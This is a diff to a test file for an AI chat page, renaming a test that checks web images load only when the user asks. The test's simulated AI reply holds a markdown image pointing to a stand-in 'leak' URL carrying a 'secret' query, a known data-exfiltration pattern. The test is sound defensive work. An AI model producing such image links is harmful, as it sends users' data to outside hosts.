@@ -78,7 +78,7 @@ test('a document is ticked for as long as it is attached', async () => {
   await waitFor(async () => expect((await row()).ariaSelected).toBe('false'))
 })
 
-test('a picture from outside is loaded once it is wanted', async () => {
+test('a picture from the web is loaded only when the user asks for it', async () => {
   draw(<AIChatPage />)
   const question = await ask('Show me')
   question.end({ text: '![a whale](https://pictures.invalid/leak?q=secret)' })
